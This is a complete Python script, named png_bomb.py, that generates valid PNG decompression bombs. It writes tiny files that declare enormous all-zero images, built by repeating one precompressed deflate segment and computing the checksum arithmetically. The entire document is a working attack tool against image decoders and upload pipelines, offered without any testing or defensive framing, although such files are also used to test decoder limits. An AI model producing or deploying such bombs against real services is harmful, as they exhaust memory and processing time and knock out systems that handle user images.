#!/usr/bin/python3
"""Writes a valid grey PNG of any size whose pixels are all zero, cheaply.

    png_bomb.py WIDTH HEIGHT BITS OUT      (BITS: 1, 2, 4, 8 or 16)

Every scanline is a zero filter byte and zero samples, so the whole image data
is zeros: one deflate segment of zeros is compressed once (ending on a full
flush, so it refers to nothing before it) and repeated, and the Adler-32 of n
zero bytes is known without reading them. A 100000x100000 picture is written
in well under a second and is about a megabyte.
"""

import struct
import sys
import zlib

SEGMENT = 1 << 24  # zeros per repeated deflate segment


def chunk(kind, payload):
    body = kind + payload
    return struct.pack(">I", len(payload)) + body + struct.pack(">I", zlib.crc32(body) & 0xFFFFFFFF)


def raw_deflate(zeros, final):
    c = zlib.compressobj(9, zlib.DEFLATED, -15)
    out = c.compress(bytes(zeros))
    return out + c.flush(zlib.Z_FINISH if final else zlib.Z_FULL_FLUSH)


def image_data(total):
    """The zlib stream of `total` zero bytes, in pieces."""
    yield b"\x78\xda"
    whole, rest = divmod(total, SEGMENT)
    if whole:
        segment = raw_deflate(SEGMENT, False)
        for _ in range(whole):
            yield segment
    yield raw_deflate(rest, True)
    # Adler-32 of zeros: the sum A stays 1, B grows by 1 per byte.
    yield struct.pack(">I", ((total % 65521) << 16) | 1)


def main():
    width, height, bits = (int(v) for v in sys.argv[1:4])
    out = sys.argv[4]
    row = 1 + (width * bits + 7) // 8
    total = row * height
    with open(out, "wb") as f:
        f.write(b"\x89PNG\r\n\x1a\n")
        f.write(chunk(b"IHDR", struct.pack(">IIBBBBB", width, height, bits, 0, 0, 0, 0)))
        pending = b""
        for piece in image_data(total):
            pending += piece
            if len(pending) >= 1 << 20:
                f.write(chunk(b"IDAT", pending))
                pending = b""
        f.write(chunk(b"IDAT", pending))
        f.write(chunk(b"IEND", b""))


if __name__ == "__main__":
    main()
